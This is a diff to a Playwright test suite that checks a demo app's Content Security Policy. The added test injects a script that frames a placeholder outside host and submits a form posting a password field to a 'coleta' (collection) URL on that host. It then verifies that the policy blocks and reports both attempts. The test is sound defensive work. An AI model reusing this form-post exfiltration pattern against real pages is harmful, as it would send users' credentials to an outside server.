@@ -30,6 +30,27 @@ test('the demo server puts the app under a policy that refuses inline scripts', 
   });
   expect(ran).toBe(false);
   await expect.poll(reports).toEqual(['script-src-elem inline']);
+
+  // Nor can a script show an outside page in a frame or post the page's fields anywhere.
+  const outside: string[] = [];
+  await page.route('https://fora.example/**', (route) => {
+    outside.push(route.request().url());
+    return route.fulfill({ contentType: 'text/html', body: '<p>fora</p>' });
+  });
+  await page.evaluate(() => {
+    const frame = document.createElement('iframe');
+    frame.src = 'https://fora.example/pagina';
+    document.body.append(frame);
+    const form = Object.assign(document.createElement('form'), { action: 'https://fora.example/coleta', method: 'post' });
+    form.append(Object.assign(document.createElement('input'), { name: 'senha', value: '1234' }));
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(async () => (await reports()).slice(1).sort()).toEqual([
+    'form-action https://fora.example/coleta',
+    'frame-src https://fora.example',
+  ]);
+  expect(outside).toEqual([]);
   await page.close();
 });
 
@@ -48,6 +69,7 @@ test('every screen and overlay runs under the policy with no report', async ({ p
 
   await openSideMenu(page);
   await page.keyboard.press('Escape');
+  await expect(page.locator('ion-menu')).not.toHaveClass(/show-menu/);
   await sair(page);
   const row = studentRows(page).first();
   const box = await row.boundingBox();
